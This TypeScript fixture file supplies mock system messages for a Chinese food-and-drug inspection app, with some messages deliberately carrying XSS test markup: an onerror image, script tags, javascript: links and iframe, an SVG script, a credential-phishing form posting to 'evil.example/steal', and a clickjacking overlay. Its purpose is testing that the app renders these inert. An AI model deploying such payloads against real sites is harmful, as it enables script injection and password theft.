// System messages. `businessType` is the message group (1 to 8); `status` "0" unread, "1" read.
// `messageContent` is rich text with "%%%%" where the key phrase goes; some carry hostile markup on purpose.

export interface MessageRecord {
  messageId: number
  userId: number
  corpId: number | null
  businessType: number
  businessId: number | null
  messageTitle: string
  messageContent: string
  messageContentKey: string
  sendTime: string
  status: string
}

const PLAIN = '<p>您有一条新的消息：%%%%，请及时查看。</p>'

// Every trick below must stay inert in the app: handlers, scripts, script links, frames, overlays.
export const HOSTILE_MARKUP = [
  '<img src=x onerror="window.__pwned=true;alert(1)">',
  '<script>window.__pwned=true;alert(2)</script>',
  '<p><a href="javascript:window.__pwned=true;alert(3)">查看附件</a></p>',
  '<iframe src="javascript:parent.__pwned=true;parent.alert(4)"></iframe>',
  '<svg><script>window.__pwned=true;alert(5)</script></svg>',
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.5)" onclick="window.__pwned=true">遮罩</div>',
].join('')

const RICH =
  '<p>%%%%，检查情况如下：</p><p><strong>现场照片</strong>（点击查看大图）：</p>' +
  '<p><img src="/static/images/messages/site-photo.png" alt="现场照片" width="120"></p>' +
  '<p>扫描二维码查看整改说明：</p><p><img src="/static/images/messages/qr-notice.svg" alt="整改说明二维码" width="160"></p>' +
  '<p>设备标签：</p><p><img src="/static/images/messages/qr-device.svg" alt="设备标签" width="120"></p>' +
  '<p>详见<a href="https://example.com/guide">整改指引</a>。</p>'

let next = 1
function message(
  userId: number,
  corpId: number | null,
  businessType: number,
  status: string,
  messageContentKey: string,
  businessId: number | null = null,
  messageContent = PLAIN,
): MessageRecord {
  const id = next++
  // One message an hour, counting back from the demo's newest.
  const sent = new Date(Date.UTC(2024, 4, 31, 18) - id * 3600_000).toISOString()
  return {
    messageId: id,
    userId,
    corpId,
    businessType,
    businessId,
    messageTitle: '系统消息',
    messageContent,
    messageContentKey,
    sendTime: `${sent.slice(0, 10)} ${sent.slice(11, 19)}`,
    status,
  }
}

export const messages: MessageRecord[] = [
  message(1, 101, 1, '0', '企业入驻审核已通过', 101),
  message(1, 101, 3, '0', '日常监管检查结果', 9001, RICH + HOSTILE_MARKUP),
  message(1, 101, 3, '0', '日常监管复查通知', 9002),
  message(1, 101, 4, '1', '整改已完成', 9001),
  message(1, 101, 8, '0', '关于开展食品安全检查的通知', 501),
  message(2, 101, 1, '0', '新的企业入驻申请', 103),
  message(2, 101, 4, '0', '企业整改已提交', 9001),
  message(2, 104, 6, '0', '处方药销售告警', 7001),
  message(2, 104, 6, '0', '处方药销售告警', 7002),
  message(2, null, 8, '1', '关于开展食品安全检查的通知', 501),
  message(3, 201, 2, '0', '油烟净化记录待审核', 8001),
  // The supervisor holds a message of every group, a hostile one among them.
  message(2, 101, 2, '0', '油烟净化记录待审核', 8002),
  message(2, 101, 3, '0', '<b>日常监管</b>检查结果', 9003, RICH + HOSTILE_MARKUP),
  message(2, 101, 5, '0', '专项检查任务已下发', 6001),
  message(2, 104, 7, '0', '含麻药销售告警', 7101),
  message(2, 101, 3, '1', '日常监管检查已归档', 9004),
  // With these the supervisor has 14 unread daily-inspection messages, more than one page of 12.
  ...Array.from({ length: 13 }, (_, i) => message(2, 101, 3, '0', `日常监管待办 ${i + 1}`, 9100 + i)),
]
